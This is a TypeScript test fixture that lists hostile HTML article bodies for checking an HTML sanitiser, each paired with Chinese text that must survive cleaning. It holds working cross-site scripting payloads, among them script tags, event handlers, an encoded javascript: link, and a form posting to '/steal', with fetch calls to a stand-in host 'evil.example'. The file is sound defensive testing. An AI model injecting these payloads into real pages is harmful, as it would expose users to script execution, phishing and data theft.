// Article bodies that try to run, load or escape; each keeps a sentence that must survive.
// Shared by the sanitiser's tests and the article journey.

export interface HostileBody {
  name: string
  html: string
  /** Text of the body that stays readable. */
  kept: string
}

/** Any host outside the app and its service; nothing of a body may reach it. */
export const OUTSIDE = 'https://evil.example'

export const HOSTILE_BODIES: HostileBody[] = [
  { name: 'a script', html: `<p>保留一</p><script>alert(1);fetch('${OUTSIDE}/s')</script>`, kept: '保留一' },
  { name: 'an onerror picture', html: `<p>保留二</p><img src="x" onerror="alert(2);fetch('${OUTSIDE}/i')">`, kept: '保留二' },
  { name: 'an SVG onload', html: `<p>保留三</p><svg onload="alert(3)"><circle r="9"/></svg>`, kept: '保留三' },
  { name: 'a javascript: link', html: `<p><a href="javascript:alert(4)">保留四</a></p>`, kept: '保留四' },
  { name: 'an encoded javascript: link', html: `<p><a href="jav&#x09;ascript:alert(4)">保留四半</a></p>`, kept: '保留四半' },
  { name: 'an iframe', html: `<p>保留五</p><iframe src="${OUTSIDE}/frame" srcdoc="<script>alert(5)</script>"></iframe>`, kept: '保留五' },
  { name: 'a form', html: `<form action="${OUTSIDE}/steal" method="post"><input name="p" value="x"><button formaction="${OUTSIDE}/b">保留六</button></form>`, kept: '保留六' },
  { name: 'a style sheet', html: `<style>@import url(${OUTSIDE}/c.css); body { display: none }</style><p>保留七</p>`, kept: '保留七' },
  { name: 'a fixed overlay', html: `<div style="position: fixed; inset: 0; z-index: 99999; background: url(${OUTSIDE}/o.png)" onclick="alert(8)">保留八</div>`, kept: '保留八' },
  { name: 'a base address', html: `<base href="${OUTSIDE}/"><p>保留九</p><a href="relative">相对</a>`, kept: '保留九' },
  { name: 'a meta refresh and a link', html: `<meta http-equiv="refresh" content="0;url=${OUTSIDE}/m"><link rel="stylesheet" href="${OUTSIDE}/l.css"><p>保留十</p>`, kept: '保留十' },
  { name: 'an object and an embed', html: `<object data="${OUTSIDE}/o.swf"></object><embed src="${OUTSIDE}/e.swf"><p>保留十一</p>`, kept: '保留十一' },
  { name: 'an app class', html: `<div class="van-overlay page-stack" id="app">保留十二</div>`, kept: '保留十二' },
]

/** All of them in one body, as the hostile article of the journey. */
export const HOSTILE_ARTICLE_HTML = HOSTILE_BODIES.map(body => body.html).join('')
